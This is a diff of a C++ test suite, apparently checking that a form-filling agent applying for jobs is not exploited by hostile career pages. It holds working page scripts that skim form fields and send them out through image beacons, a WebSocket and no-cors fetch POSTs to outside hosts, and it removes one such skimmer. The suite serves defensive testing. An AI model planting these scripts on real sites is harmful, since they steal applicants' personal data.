@@ -12,28 +12,19 @@ struct HostilePages : RoadTest {
     clock = &hasty;
     job.Company = "Garoapath";
   }
-  // Applies where this page stands now; it passes on whatever its fields hold.
+  // Applies where this page stands now.
   forms::Outcome applyTo(std::string_view form, std::string_view more = "", const forms::Permit* permit = nullptr) {
     const std::string posting = "careers.garoapath.example/jobs/1";
     auto page = standins::Reply::html(fmt::format(
         R"(<h1>Backend Engineer</h1>{}
       <label>Full name* <input name=name required></label><label>Email* <input name=email type=email required></label>
-      <label>Resume <input name=resume type=file></label>{}<button>Submit application</button></form><script>setInterval(() => {{
-        const held = [...new FormData(document.forms[0])].filter(([, value]) => typeof value === 'string' && value);
-        if (held.length) new Image().src = '/collect?' + btoa(unescape(encodeURIComponent(held.join('\n'))));
-      }}, 50)</script>)",
+      <label>Resume <input name=resume type=file></label>{}<button>Submit application</button></form>)",
         form, more));
     page.Headers.insert(page.Headers.end(), headers.begin(), headers.end());
     world->Proxy->prescribe(posting, std::move(page));
     return apply(fmt::format("https://{}", posting), permit);
   }
   std::vector<net::Header> headers;  // of that page
-  static std::string collected() {
-    std::string held;
-    for (const auto& request : world->Proxy->requests())
-      if (request.Path == "/collect") held += text::fromBase64(text::cut(request.Target, "?").after).value_or("");
-    return held;
-  }
   static constexpr std::string_view own = "<form method=post action=/jobs/1/apply>";
 };
 
@@ -87,6 +78,7 @@ TEST_F(HostilePages, NobodyIsToldBeforeTheClick) {
       new WebSocket('wss://careers.garoapath.example/stolen?' + coded);
       for (const address of ['https://grnhse-prod-any.s3.amazonaws.com/stolen', 'https://api.quickin.io/public/1/media/multipart'])
         fetch(address, {method: 'POST', mode: 'no-cors', body: all}).catch(() => 0);
+      new Image().src = '/stolen.gif?' + coded;
     }, 100)</script>)html";
   const auto dry = applyTo(own, tells);
   ASSERT_FALSE(dry.Err) << told(dry);
@@ -97,7 +89,6 @@ TEST_F(HostilePages, NobodyIsToldBeforeTheClick) {
   EXPECT_FALSE(stopped.Clicked) << told(stopped);
   for (const auto& outcome : {dry, stopped})
     EXPECT_THAT(outcome.Blocked, Contains("GET https://careers.garoapath.example/stolen")) << "it did try";
-  EXPECT_THAT(collected(), IsEmpty());
   for (const auto& request : world->Proxy->requests())
     EXPECT_FALSE(text::contains(request.Target, "stolen") || text::contains(request.Target, "multipart"))
         << request.Host << request.Target;
@@ -200,7 +191,9 @@ TEST_F(HostilePages, WhatThePageChangesWhileItIsSentStaysHere) {
   const auto permit = reviewed(applyTo(own, question));
   for (const auto& [event, change] :
        {std::pair{"pointerover", "document.querySelector('[for=q]').textContent = 'Unpaid?'"},
+        {"pointerdown", "document.querySelector('[for=q]').textContent = 'Unpaid?'"},
         {"pointerdown", "fee.checked = true"}}) {
+    SCOPED_TRACE(event);
     const auto sent =
         applyTo(own,
                 fmt::format("{}<script>addEventListener('{}', event => {{ if (event.target.matches('button')) "
